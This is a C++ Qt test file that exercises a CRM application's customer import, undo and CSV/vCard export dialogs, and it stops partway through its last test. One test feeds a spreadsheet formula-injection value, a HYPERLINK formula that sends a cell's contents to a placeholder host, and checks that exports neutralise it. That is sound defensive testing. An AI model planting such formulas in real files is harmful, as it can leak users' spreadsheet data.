/*
 * Drives the customer import, its undo and the exports through the application's own windows, then
 * checks the widgets, the text last given to Prompt, and the rows or files left behind. An import
 * test writes a small file into the scratch folder, opens it with importFile(), finds the dialog's
 * controls by object name and reads ContactInfo after the dialog has closed. The dialog is held in
 * a QPointer, so its turning null is the sign that an import or a cancel has finished. Results
 * that arrive through the event loop are polled with the QTRY macros; the others are compared at
 * once.
 */
#include "app/ExchangeCommands.h"
#include "app/ExportDialog.h"
#include "app/ImportDialog.h"
#include "app/MainMenu.h"
#include "customers/CustomerList.h"
#include "exchange/CsvReader.h"
#include "exchange/CustomerColumns.h"
#include "kit/GridExport.h"
#include "kit/Prompt.h"
#include "kit/RecordGrid.h"
#include "kit/WindowRegistry.h"
#include "leads/LeadList.h"
#include "notes/NoteList.h"
#include "safety/Backups.h"

#include "support/TestEnvironment.h"
#include "support/WindowDriving.h"

#include <QAction>
#include <QComboBox>
#include <QFile>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QPointer>
#include <QProgressDialog>
#include <QPushButton>
#include <QRadioButton>
#include <QTableWidget>
#include <QTest>

using namespace bv;
using bv::test::TestEnvironment;

// The import, undo and export commands of the main menu, driven through their real controls.
class TestImportDialog : public QObject {
    Q_OBJECT
private slots:
    void init();
    void cleanup();
    void fileMenuHasTheCommands();
    void importThroughTheDialog();
    void chosenEncodingChangesThePreview();
    void cancelInTheProgressWindow();
    void undoThroughTheMenu();
    void exportThroughTheDialog();
    void exportOfTheListShown();
    void exportOfTheNotesShownWithCustomerNames();
    void listExportsGuardFormulas_data();
    void listExportsGuardFormulas();
    void dialogRefusesAFileBeyondTheLimits_data();
    void dialogRefusesAFileBeyondTheLimits();
    void headerLineFoundAndChosen();
    void encodingThatDoesNotFitIsTold_data();
    void encodingThatDoesNotFitIsTold();
    void previewMarksRowsPassedOver();
    void reportNamesRowsAlreadyStoredAndValuesLeft();
    void valuesShowWholeAndGrowWithTheWindow();
    void phonesPlacedByTheirLabels();

private:
    QString writeFile(const QString& name, const QByteArray& bytes) const;
    QAction* fileAction(const char* name) const;
    ImportDialog* importFile(const QString& path);

    // Declared before m_menu, so that without cleanup() the menu would still be destroyed first
    // and the environment after it.
    std::unique_ptr<TestEnvironment> m_env;
    std::unique_ptr<MainMenu> m_menu;
};

// QTest calls this before every test function, and before every data row of a data-driven one, so
// customers added by one case are not counted on by the next.
void TestImportDialog::init() {
    m_env = std::make_unique<TestEnvironment>();
    m_menu = std::make_unique<MainMenu>();
}

// The reverse of init(): the menu, with the windows that hang below it, goes while the environment
// still exists.
void TestImportDialog::cleanup() {
    m_menu.reset();
    m_env.reset();
}

// The file is opened without the Text flag, so line ends and bytes that are not UTF-8 reach the
// disk exactly as given. It is closed when the function returns, which flushes it before a dialog
// reads it.
QString TestImportDialog::writeFile(const QString& name, const QByteArray& bytes) const {
    const QString path = m_env->scratchFolder() + QLatin1Char('/') + name;
    QFile file(path);
    // QVERIFY returns without a value and so cannot be used in a function that returns a path;
    // qFatal ends the whole run instead.
    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
        qFatal("cannot write the test file");
    return path;
}

// Gives null when no action below the menu has this object name. The callers use the result
// without a check, so the names passed here must match those in the menu.
QAction* TestImportDialog::fileAction(const char* name) const {
    return m_menu->findChild<QAction*>(QLatin1String(name));
}

// Hands the path over directly rather than triggering ImportCustomersM. Keep the result in a
// QPointer: the dialog is deleted once it closes, and a plain pointer would dangle.
ImportDialog* TestImportDialog::importFile(const QString& path) {
    return ExchangeCommands::openImport(m_menu.get(), path);
}

void TestImportDialog::fileMenuHasTheCommands() {
    QCOMPARE(fileAction("ImportCustomersM")->text(), QStringLiteral("Import Customers..."));
    QCOMPARE(fileAction("UndoLastImportM")->text(), QStringLiteral("Undo Last Import"));
    QCOMPARE(fileAction("ExportM")->text(), QStringLiteral("Export..."));
    // Nothing has been imported in the new environment. trigger() runs the connected slots before
    // it returns, so the message can be compared on the next line without waiting.
    fileAction("UndoLastImportM")->trigger();
    QCOMPARE(Prompt::lastShown(), QStringLiteral("There is no import to undo."));
}

void TestImportDialog::importThroughTheDialog() {
    const qint64 stored = m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"), QStringLiteral("1"));
    const QString path = writeFile(QStringLiteral("kunden.csv"), "Vorname;Nachname;Telefon;Firma X\r\n"
                                                                 "ann;LEE;1;Lee Ltd\r\n"
                                                                 "Bo;Ek;2;Ek AB\r\n"
                                                                 "Too;Many;3;x;y\r\n");
    QPointer<ImportDialog> dialog = importFile(path);
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    auto* mapping = test::child<QTableWidget>(dialog, QStringLiteral("MappingTable"));
    QCOMPARE(mapping->rowCount(), 4);
    QCOMPARE(test::child<QComboBox>(dialog, QStringLiteral("MapColumn0"))->currentText(), QStringLiteral("First Name"));
    QCOMPARE(test::child<QComboBox>(dialog, QStringLiteral("MapColumn2"))->currentText(), QStringLiteral("Phone 1"));
    // "Firma X" is no header the mapping knows, so the column starts out unmapped, while the
    // German headers beside it find their fields.
    auto* unknown = test::child<QComboBox>(dialog, QStringLiteral("MapColumn3"));
    QCOMPARE(unknown->currentText(), QStringLiteral("(not imported)"));

    // The user maps the unknown column, and the preview shows the rows as they will be stored.
    unknown->setCurrentIndex(unknown->findText(QStringLiteral("Company")));
    auto* preview = test::child<QTableWidget>(dialog, QStringLiteral("PreviewTable"));
    QCOMPARE(preview->rowCount(), 3);
    // The preview's columns follow the customer fields, not the file: Company stands at 6 although
    // it is the file's fourth column.
    QCOMPARE(preview->horizontalHeaderItem(6)->text(), QStringLiteral("Company"));
    QCOMPARE(preview->item(1, 6)->text(), QStringLiteral("Ek AB"));
    QCOMPARE(preview->verticalHeaderItem(1)->text(), QStringLiteral("3"));

    auto* problems = test::child<QListWidget>(dialog, QStringLiteral("ProblemList"));
    // The summary is polled because it may be filled in after the dialog is up. The problem list
    // is read only once the summary has its final text.
    QTRY_COMPARE(test::child<QLabel>(dialog, QStringLiteral("ProblemSummary"))->text(),
                 QStringLiteral("1 of the 3 rows cannot be stored and will be passed over:"));
    QCOMPARE(problems->count(), 1);
    QVERIFY(problems->item(0)->text().startsWith(QStringLiteral("Line 4: it has 5 values")));

    auto* fillEmpty = test::child<QRadioButton>(dialog, QStringLiteral("FillEmptyFields"));
    // With this choice Ann's empty Company takes "Lee Ltd", while her name, which is not empty,
    // keeps its stored capitals against the file's "ann" and "LEE".
    QTest::mouseClick(fillEmpty, Qt::LeftButton, {}, QPoint(6, fillEmpty->height() / 2));
    QVERIFY(fillEmpty->isChecked());
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("ImportButton")), Qt::LeftButton);
    // The dialog closes itself after a completed import; only then is the message compared and the
    // table read.
    QTRY_VERIFY(dialog.isNull());
    QCOMPARE(Prompt::lastShown(), QStringLiteral("Import of \"kunden.csv\" complete: 1 customers added, 1 updated, 0 "
                                                 "already stored left as they were, 1 rows passed over."));
    QCOMPARE(
        m_env->rows(Statement("SELECT ID, FirstName, Company FROM ContactInfo ORDER BY ID")),
        (QStringList{QStringLiteral("%1|Ann|Lee Ltd").arg(stored), QStringLiteral("%1|Bo|Ek AB").arg(stored + 1)}));
    // A row that matched a stored customer used up no ID.

    // The import is followed by a backup of the file that holds what it wrote.
    if (!TestEnvironment::isServer()) {
        // The backup counts as finished once no child of the menu has this name. Listing the
        // backups earlier could miss the file or find it half written.
        QTRY_VERIFY(!m_menu->findChild<QObject*>(QStringLiteral("BackgroundBackup")));
        const QList<BackupInfo> backups = Backups::list(m_env->databasePath(), TestEnvironment::password());
        QCOMPARE(backups.size(), 1);
        QVERIFY2(backups.first().good, qPrintable(backups.first().problem));
        // Ann and Bo: a backup taken before the import would hold one customer.
        QCOMPARE(backups.first().customers, 2);
    }
}

// The two bytes C3 A9 are one é in UTF-8 but the two characters Ã and © in Windows-1252, so the
// same cell shows which encoding the preview was read with.
void TestImportDialog::chosenEncodingChangesThePreview() {
    const QString path = writeFile(QStringLiteral("utf8.csv"), "First Name,Last Name\r\nJos\xC3\xA9,Ruiz\r\n");
    QPointer<ImportDialog> dialog = importFile(path);
    auto* encoding = test::child<QComboBox>(dialog, QStringLiteral("EncodingBox"));
    // The first choice stands for detection and names what was found, so its text depends on the
    // file.
    QCOMPARE(encoding->itemText(0), QStringLiteral("Detect (UTF-8)"));
    auto* preview = test::child<QTableWidget>(dialog, QStringLiteral("PreviewTable"));
    QCOMPARE(preview->item(0, 0)->text(), QStringLiteral("José"));
    encoding->setFocus();
    QTest::keyClick(encoding, Qt::Key_End); // the last choice, Windows-1252
    QCOMPARE(encoding->currentText(), QStringLiteral("Windows-1252"));
    QCOMPARE(preview->item(0, 0)->text(), QStringLiteral("JosÃ©"));
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("CancelButton")), Qt::LeftButton);
    QTRY_VERIFY(dialog.isNull());
    // The preview had parsed a customer, yet cancelling leaves the table empty: nothing is stored
    // before the import button is pressed.
    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("0"));
}

void TestImportDialog::cancelInTheProgressWindow() {
    m_env->addCustomer(QStringLiteral("Kept"), QStringLiteral("One"));
    const QString path = writeFile(QStringLiteral("c.csv"), "First Name,Last Name\r\nA,B\r\nC,D\r\n");
    // Another desktop holds the customers while the import starts, so that it is still running when the user
    // presses Cancel.
    Connection other = m_env->connection();
    other.open();
    // Held by pointer so that the transaction, and its lock with it, can be ended at a chosen
    // moment further down while the connection is still open.
    auto held = std::make_unique<Connection::Transaction>(other);
    // On the server an explicit lock keeps out readers as well as writers. Elsewhere an update
    // that sets each city to itself holds the table without changing its data.
    if (TestEnvironment::isServer())
        other.execute(Statement("LOCK TABLE ContactInfo IN ACCESS EXCLUSIVE MODE"));
    else
        other.execute(Statement("UPDATE ContactInfo SET City = City"));
    QPointer<ImportDialog> dialog = importFile(path);
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("ImportButton")), Qt::LeftButton);
    QProgressDialog* progress = nullptr;
    // The search is part of the polled condition, because the progress window may not exist yet
    // right after the click. The pointer stays null until it does, and && keeps isVisible() from
    // being called on it.
    QTRY_VERIFY((progress = dialog->findChild<QProgressDialog*>(QStringLiteral("ImportProgress"))) &&
                progress->isVisible());
    QCOMPARE(progress->windowTitle(), QStringLiteral("Import Customers - c.csv"));
    // The push button of a QProgressDialog is its cancel button, so it is found by type alone.
    QTest::mouseClick(progress->findChild<QPushButton*>(), Qt::LeftButton);
    // Released only after Cancel was pressed. In the other order the import could finish first and
    // the test would see two new customers. The transaction must also end before its connection is
    // closed.
    held.reset();
    other.close();
    QTRY_COMPARE(Prompt::lastShown(), QStringLiteral("The import was cancelled; nothing was written."));
    // Unlike a completed import, a cancelled one leaves the dialog open.
    QVERIFY(!dialog.isNull());
    QCOMPARE(m_env->rows(Statement("SELECT FirstName FROM ContactInfo")), QStringList{QStringLiteral("Kept")});
    // An import that wrote nothing is followed by no backup.
    QVERIFY(!m_menu->findChild<QObject*>(QStringLiteral("BackgroundBackup")));
}

void TestImportDialog::undoThroughTheMenu() {
    m_env->addCustomer(QStringLiteral("Kept"), QStringLiteral("One"));
    const QString path = writeFile(QStringLiteral("two.csv"), "First Name,Last Name\r\nA,B\r\nC,D\r\n");
    QPointer<ImportDialog> dialog = importFile(path);
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("ImportButton")), Qt::LeftButton);
    QTRY_VERIFY(dialog.isNull());
    // The stored customer and the two from the file. The undo must take away exactly those two.
    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("3"));

    // The question is asked inside trigger(), so the answer has to be queued before it.
    Prompt::queueAnswer(Prompt::Answer::Yes);
    fileAction("UndoLastImportM")->trigger();
    const QStringList shown = Prompt::shown();
    // The undo shows two texts: the question, now last but one, and then the result. Of the
    // question only the part up to "of " is compared.
    QVERIFY(shown.at(shown.size() - 2).startsWith(QStringLiteral("Undo the import of \"two.csv\" of ")));
    QCOMPARE(Prompt::lastShown(), QStringLiteral("The import of \"two.csv\" was undone: 2 customers removed, 0 fields "
                                                 "given back their earlier value."));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName FROM ContactInfo")), QStringList{QStringLiteral("Kept")});
}

void TestImportDialog::exportThroughTheDialog() {
    m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"), QStringLiteral("1"));
    fileAction("ExportM")->trigger();
    auto* dialog = m_menu->findChild<ExportDialog*>(QStringLiteral("ExportDialog"));
    QVERIFY(dialog);
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    // The warning must be in the dialog before a format or a path is chosen.
    QVERIFY(test::child<QLabel>(dialog, QStringLiteral("ExportWarning"))->text().contains(QStringLiteral("in clear")));
    auto* vcard = test::child<QRadioButton>(dialog, QStringLiteral("FormatVCard"));
    // On the indicator: an option button takes clicks on its indicator and caption only.
    QTest::mouseClick(vcard, Qt::LeftButton, {}, QPoint(6, vcard->height() / 2));
    QVERIFY(vcard->isChecked());
    const QString path = m_env->scratchFolder() + QStringLiteral("/out.vcf");
    // The path is typed into the field, so no file chooser has to be driven.
    test::child<QLineEdit>(dialog, QStringLiteral("ExportPath"))->setText(path);
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("ExportButton")), Qt::LeftButton);
    QTRY_COMPARE(Prompt::lastShown(), QStringLiteral("1 records were exported to \"%1\".").arg(path));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    // Read as raw bytes, without the Text flag, so that the CR LF line ends can be checked too.
    const QByteArray text = file.readAll();
    QVERIFY(text.startsWith("BEGIN:VCARD\r\nVERSION:4.0\r\n"));
    // A vCard name puts the family name first, hence Lee before Ann; the three other parts are
    // empty but keep their semicolons.
    QVERIFY(text.contains("N:Lee;Ann;;;\r\n"));
    // The mask picks out the read and write bits of group and others, and none of them may be set:
    // the exported customers are readable by their owner alone. The owner's own bits are not
    // compared.
    QCOMPARE(file.permissions() &
                 (QFileDevice::ReadGroup | QFileDevice::ReadOther | QFileDevice::WriteGroup | QFileDevice::WriteOther),
             QFileDevice::Permissions());
}

void TestImportDialog::exportOfTheListShown() {
    m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"), QStringLiteral("1"));
    m_env->addCustomer(QStringLiteral("Bo"), QStringLiteral("Ek"), QStringLiteral("2"));
    auto* list = WindowRegistry::instance().show<CustomerList>();
    RecordGrid* grid = list->grid();
    // The grid fills through the event loop. Exporting before it is full would write fewer records
    // than the two expected.
    QVERIFY(test::waitForFill(grid));
    // Under this policy Qt sends a signal on a right click, to which a list can answer with a menu
    // of its own.
    QCOMPARE(grid->contextMenuPolicy(), Qt::CustomContextMenu);
    const QString path = m_env->scratchFolder() + QStringLiteral("/list.csv");
    QCOMPARE(GridExport::write(grid, RecordKind::Customer, exchange::ExportFormat::Csv, path), qint64(2));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    exchange::CsvReader reader(&file);
    exchange::SourceRow row;
    QVERIFY(reader.next(row));
    // The grid's first column is left out of the export, so the file's value 0 is grid column 1.
    // The comparison of first names below relies on the same shift.
    QCOMPARE(row.values, test::headers(grid).mid(1));
    QStringList firstNames;
    while (reader.next(row))
        firstNames << row.values.at(0);
    // Compares the order as well as the names: the file must follow the rows as the grid shows
    // them, whatever their sorting.
    QCOMPARE(firstNames, test::column(grid, 1));
}

void TestImportDialog::exportOfTheNotesShownWithCustomerNames() {
    const qint64 ann = m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"));
    m_env->addNote(ann, QStringLiteral("Call back"));
    // Customer 0 means that the note belongs to nobody; its two name columns must come out empty.
    m_env->addNote(0, QStringLiteral("Loose note"));
    auto* list = WindowRegistry::instance().show<NoteList>();
    RecordGrid* grid = list->grid();
    QVERIFY(test::waitForFill(grid));
    QCOMPARE(grid->contextMenuPolicy(), Qt::CustomContextMenu);
    const QString path = m_env->scratchFolder() + QStringLiteral("/notes.csv");
    QCOMPARE(GridExport::write(grid, RecordKind::Note, exchange::ExportFormat::Csv, path), qint64(2));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    exchange::CsvReader reader(&file);
    exchange::SourceRow row;
    QVERIFY(reader.next(row));
    const QStringList customerHeaders{QStringLiteral("Customer First Name"), QStringLiteral("Customer Last Name")};
    // The two customer columns are not in the grid. The export adds them after the grid's own, so
    // they are the last two values of a record.
    QCOMPARE(row.values, test::headers(grid).mid(1) + customerHeaders);
    QStringList lines;
    // Cuts each record down to its first value and its last two, for example "Call back|Ann|Lee",
    // so the columns between do not matter here.
    while (reader.next(row))
        lines << row.values.first() + QLatin1Char('|') + row.values.mid(row.values.size() - 2).join(QLatin1Char('|'));
    QStringList expected;
    // Built in the grid's order, so the test does not depend on how the notes are sorted. The
    // loose note becomes "Loose note||".
    for (const QString& name : test::column(grid, 1))
        expected << (name == QLatin1String("Call back") ? QStringLiteral("Call back|Ann|Lee")
                                                        : name + QStringLiteral("||"));
    QCOMPARE(lines, expected);
}

void TestImportDialog::listExportsGuardFormulas_data() {
    QTest::addColumn<int>("kind");
    QTest::newRow("customers") << int(RecordKind::Customer);
    QTest::newRow("notes") << int(RecordKind::Note);
    QTest::newRow("leads") << int(RecordKind::Lead);
}

// A spreadsheet may run a cell that begins with an equals sign. The list export puts an apostrophe
// before it, and CsvReader takes the apostrophe off again, so the value survives the round trip.
// Both halves are checked, for each kind of list.
void TestImportDialog::listExportsGuardFormulas() {
    QFETCH(int, kind);
    const QString formula = QStringLiteral("=HYPERLINK(\"http://x/?\"&B2,\"click\")");
    RecordList* list = nullptr;
    if (kind == int(RecordKind::Customer)) {
        m_env->addCustomer(formula, QStringLiteral("Lee"));
        list = WindowRegistry::instance().show<CustomerList>();
    } else if (kind == int(RecordKind::Note)) {
        m_env->addNote(0, formula);
        list = WindowRegistry::instance().show<NoteList>();
    } else {
        m_env->addLead(formula);
        list = WindowRegistry::instance().show<LeadList>();
    }
    QVERIFY(test::waitForFill(list->grid()));
    const QString path = m_env->scratchFolder() + QStringLiteral("/list.csv");
    QCOMPARE(GridExport::write(list->grid(), RecordKind(kind), exchange::ExportFormat::Csv, path), qint64(1));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray bytes = file.readAll();
    // The field as it stands in the file: one pair of quotes around it, the apostrophe just
    // inside, and every quote of the formula doubled.
    QVERIFY2(bytes.contains("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\""), bytes.constData());
    // readAll() left the position at the end, where the reader would find no record.
    QVERIFY(file.seek(0));
    exchange::CsvReader reader(&file);
    exchange::SourceRow row;
    // The first call reads the header and the second overwrites row with the single record.
    QVERIFY(reader.next(row) && reader.next(row));
    QVERIFY2(row.values.contains(formula), qPrintable(row.values.join(QLatin1Char('|'))));
}

void TestImportDialog::dialogRefusesAFileBeyondTheLimits_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("summary");
    QTest::addColumn<int>("columns"); // shown for mapping
    // One named column, 4,998 repeated ones and a last one without a comma make 5,000. As the
    // header itself is over the limit, there is nothing to map and 0 rows are expected.
    QTest::newRow("5,000 columns named in the first record")
        << QByteArray("First Name,") + QByteArray("x,").repeated(4998) + "x\r\nAnn\r\n"
        << "The file cannot be read: The record on line 1 has more than 1,000 columns; a file to import may have at "
           "most 1,000."
        << 0;
    QTest::newRow("a record of 1,001 values further on")
        << QByteArray("First Name,Last Name\r\nAnn,Lee\r\n") + QByteArray("x,").repeated(1000) + "x\r\n"
        << "The file cannot be imported: The record on line 3 has more than 1,000 columns; a file to import may have "
           "at most 1,000."
        << 2;
}

void TestImportDialog::dialogRefusesAFileBeyondTheLimits() {
    QFETCH(QByteArray, file);
    QFETCH(QString, summary);
    QFETCH(int, columns);
    QPointer<ImportDialog> dialog = importFile(writeFile(QStringLiteral("wide.csv"), file));
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    QTRY_COMPARE(test::child<QLabel>(dialog, QStringLiteral("ProblemSummary"))->text(), summary);
    QCOMPARE(test::child<QTableWidget>(dialog, QStringLiteral("MappingTable"))->rowCount(), columns);
    // The refusal must also close the way on: with the button enabled a user could start an import
    // that cannot succeed.
    QVERIFY(!test::child<QPushButton>(dialog, QStringLiteral("ImportButton"))->isEnabled());
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("CancelButton")), Qt::LeftButton);
    QTRY_VERIFY(dialog.isNull());
    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("0"));
}

void TestImportDialog::headerLineFoundAndChosen() {
    const QString path =
        writeFile(QStringLiteral("Connections.csv"),
                  "Notes:\r\n\"When exporting your connection data, you may notice that some of the email addresses "
                  "are missing.\"\r\n\r\nFirst Name,Last Name,URL,Email Address,Company,Position,Connected On\r\n"
                  "Ann,Lee,https://www.linkedin.com/in/ann,ann@x.example,Acme,Buyer,01 Jan 2025\r\n"
                  "Bo,Ek,https://www.linkedin.com/in/bo,,Ek AB,CEO,02 Jan 2025\r\n");
    QPointer<ImportDialog> dialog = importFile(path);
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    auto* header = test::child<QComboBox>(dialog, QStringLiteral("HeaderLineBox"));
    QVERIFY(header);
    QCOMPARE(header->currentText(), QStringLiteral("Detect (line 4)"));
    auto* mapping = test::child<QTableWidget>(dialog, QStringLiteral("MappingTable"));
    QCOMPARE(mapping->rowCount(), 7);
    // Each row of the mapping table is a column of the file, and cell column 2 holds the box with
    // the chosen field. Row 3 is therefore "Email Address".
    QCOMPARE(qobject_cast<QComboBox*>(mapping->cellWidget(3, 2))->currentText(), QStringLiteral("Email 1"));
    auto* preview = test::child<QTableWidget>(dialog, QStringLiteral("PreviewTable"));
    QCOMPARE(preview->rowCount(), 2);
    QCOMPARE(preview->verticalHeaderItem(0)->text(), QStringLiteral("5"));

    // The user takes the first line for the header: one column, and the lines after it are the customers.
    header->setFocus();
    QTest::keyClick(header, Qt::Key_Down);
    QTest::keyClick(header, Qt::Key_Down);
    QCOMPARE(header->currentText(), QStringLiteral("Line 1: Notes:"));
    QCOMPARE(mapping->rowCount(), 1);
    // The mapping is made anew for the chosen header: the heading "Notes:" is itself taken for a
    // column name and finds the Note field.
    QCOMPARE(qobject_cast<QComboBox*>(mapping->cellWidget(0, 2))->currentText(), QStringLiteral("Note"));
    QCOMPARE(preview->verticalHeaderItem(0)->text(), QStringLiteral("2"));
    // And back to the line found.
    QTest::keyClick(header, Qt::Key_Home);
    QCOMPARE(header->currentText(), QStringLiteral("Detect (line 4)"));
    QCOMPARE(mapping->rowCount(), 7);
    QTRY_COMPARE(test::child<QLabel>(dialog, QStringLiteral("ProblemSummary"))->text(),
                 QStringLiteral("Every one of the 2 rows can be stored."));
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("ImportButton")), Qt::LeftButton);
    QTRY_VERIFY(dialog.isNull());
    // Only the beginning is compared; the message may go on after the count.
    QVERIFY2(
        Prompt::lastShown().startsWith(QStringLiteral("Import of \"Connections.csv\" complete: 2 customers added")),
        qPrintable(Prompt::lastShown()));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, Email1f, Company, NoteF FROM ContactInfo ORDER BY ID")),
             (QStringList{QStringLiteral("Ann|ann@x.example|Acme|"), QStringLiteral("Bo||Ek AB|")}));
}

void TestImportDialog::encodingThatDoesNotFitIsTold_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("detected"); // the encoding box's first choice
    QTest::addColumn<int>("downs");        // presses of the down key in the encoding box: the encoding chosen
    QTest::addColumn<QString>("warning");  // empty: none
    QTest::addColumn<QString>("better");

    // The same text in two encodings: ü and ö are FC and F6 in Windows-1252, but 9F and 9A in Mac
    // Roman. Each escape is followed by a letter that is no hex digit; before one from a to f the
    // string would have to be split, or the escape would swallow it.
    const QByteArray windows("Vorname;Ort\r\nJ\xFCrgen M\xFCller;K\xF6ln\r\n");
    const QByteArray mac("Vorname;Ort\r\nJ\x9Frgen M\x9Fller;K\x9Aln\r\n");
    // The number of presses counts down from the detection choice: 1 is UTF-8 and 5 is
    // Windows-1252. Another encoding in the box would shift these counts, and perhaps the Key_End
    // in chosenEncodingChangesThePreview().
    QTest::newRow("Windows-1252 chosen as UTF-8")
        << windows << "Detect (Windows-1252)" << 1
        << "The file does not look like UTF-8 text: some characters will be read wrong. It looks like Windows-1252."
        << "Windows-1252";
    QTest::newRow("Mac Roman chosen as Windows-1252")
        << mac << "Detect (Mac Roman)" << 5
        << "The file does not look like Windows-1252 text: some characters will be read wrong. It looks like Mac Roman."
        << "Mac Roman";
    // Detection that is left alone agrees with itself, so no warning is expected.
    QTest::newRow("Mac Roman detected") << mac << "Detect (Mac Roman)" << 0 << QString() << QString();
}

void TestImportDialog::encodingThatDoesNotFitIsTold() {
    QFETCH(QByteArray, file);
    QFETCH(QString, detected);
    QFETCH(int, downs);
    QFETCH(QString, warning);
    QFETCH(QString, better);
    QPointer<ImportDialog> dialog = importFile(writeFile(QStringLiteral("kunden.csv"), file));
    // isVisible() is false for a child of a window not yet shown, so without this wait a missing
    // warning would prove nothing.
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    auto* encoding = test::child<QComboBox>(dialog, QStringLiteral("EncodingBox"));
    QCOMPARE(encoding->itemText(0), detected);
    auto* preview = test::child<QTableWidget>(dialog, QStringLiteral("PreviewTable"));
    encoding->setFocus();
    for (int i = 0; i < downs; ++i)
        QTest::keyClick(encoding, Qt::Key_Down);
    auto* label = test::child<QLabel>(dialog, QStringLiteral("EncodingWarning"));
    auto* use = test::child<QPushButton>(dialog, QStringLiteral("UseLikelyEncoding"));
    QVERIFY(label && use);
    QCOMPARE(label->isVisible(), !warning.isEmpty());
    if (!warning.isEmpty()) {
        QCOMPARE(label->text(), warning);
        // The warning has to be true: the name is read wrong at this moment, and taking the
        // offered encoding mends it.
        QVERIFY(preview->item(0, 0)->text() != QStringLiteral("Jürgen Müller"));
        QTest::mouseClick(use, Qt::LeftButton);
        QCOMPARE(encoding->currentText(), better);
        QVERIFY(!label->isVisible());
    }
    // Reached on both paths, with the encoding offered or the one detected. City is preview column
    // 12 although "Ort" is the file's second column.
    QCOMPARE(preview->item(0, 0)->text(), QStringLiteral("Jürgen Müller"));
    QCOMPARE(preview->item(0, 12)->text(), QStringLiteral("Köln"));
}

// A row that cannot be stored keeps its place in the preview between its neighbours and is marked
// there, rather than being left out.
void TestImportDialog::previewMarksRowsPassedOver() {
    const QString path =
        writeFile(QStringLiteral("p.csv"), "First Name,Last Name\r\nAnn,Lee\r\nToo,Many,x\r\nBo,Ek\r\n");
    QPointer<ImportDialog> dialog = importFile(path);
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    auto* preview = test::child<QTableWidget>(dialog, QStringLiteral("PreviewTable"));
    QCOMPARE(preview->rowCount(), 3);
    QCOMPARE(preview->item(1, 0)->toolTip(),
             QStringLiteral("Passed over: it has 3 values, but the file has 2 columns"));
    QCOMPARE(preview->verticalHeaderItem(1)->toolTip(), preview->item(1, 0)->toolTip());
    // Compared with a good row instead of a fixed colour, so the test holds under any palette that
    // tells the two apart.
    QVERIFY(preview->item(1, 0)->foreground().color() != preview->item(0, 0)->foreground().color());
    QCOMPARE(preview->item(0, 0)->toolTip(), QString());
    QCOMPARE(preview->item(2, 0)->toolTip(), QString());
}

void TestImportDialog::reportNamesRowsAlreadyStoredAndValuesLeft() {
    const qint64 id = m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"), QStringLiteral("1"));
    const QString path = writeFile(QStringLiteral("r.csv"), "First Name,Last Name,Phone,Birthday\r\n"
                                                            "Ann,Lee,1,\r\n"
                                                            "Bo,Ek,2,1990-01-02\r\n");
    QPointer<ImportDialog> dialog = importFile(path);
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    auto* overwrite = test::child<QRadioButton>(dialog, QStringLiteral("OverwriteFields"));
    QCOMPARE(overwrite->text(),
             QStringLiteral("Overwrite their fields with the file's (an empty cell leaves the stored value)"));
    // No option button was clicked, so the dialog's initial choice applies, and Ann is reported as
    // left as she was.
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("ImportButton")), Qt::LeftButton);
    QTRY_VERIFY(dialog.isNull());
    QCOMPARE(Prompt::lastShown(),
             QStringLiteral("Import of \"r.csv\" complete: 1 customers added, 0 updated, 1 already stored left as they "
                            "were, 0 rows passed over.\r\n\r\nAlready stored, left as they were:\r\nLine 2: stored as "
                            "ID %1 (Ann Lee, 1)\r\n\r\nValues that found no field and were not imported:\r\nLine 3: "
                            "Birthday: 1990-01-02")
                 .arg(id));
}

void TestImportDialog::valuesShowWholeAndGrowWithTheWindow() {
    QByteArray file("First Name,Last Name,Email,Phone,Mobile,Fax,Company,City,State,Zip,Country,Web Site,Note\r\n");
    const QString email = QStringLiteral("maximilian.mustermann@beispiel-unternehmen.example");
    file += "Max,Mustermann," + email.toUtf8() + ",1,2,3,Beispiel GmbH,Berlin,BE,10115,DE,https://x.example,n\r\n";
    QPointer<ImportDialog> dialog = importFile(writeFile(QStringLiteral("wide.csv"), file));
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    auto* mapping = test::child<QTableWidget>(dialog, QStringLiteral("MappingTable"));
    // At least eight of the file's columns show at once.
    const int lastShown = mapping->rowAt(mapping->viewport()->height() - 1);
    QVERIFY2(lastShown < 0 || lastShown >= 7, qPrintable(QString::number(lastShown)));
    auto* preview = test::child<QTableWidget>(dialog, QStringLiteral("PreviewTable"));
    // The field constants serve directly as preview column numbers.
    const int emailColumn = exchange::Email1f;
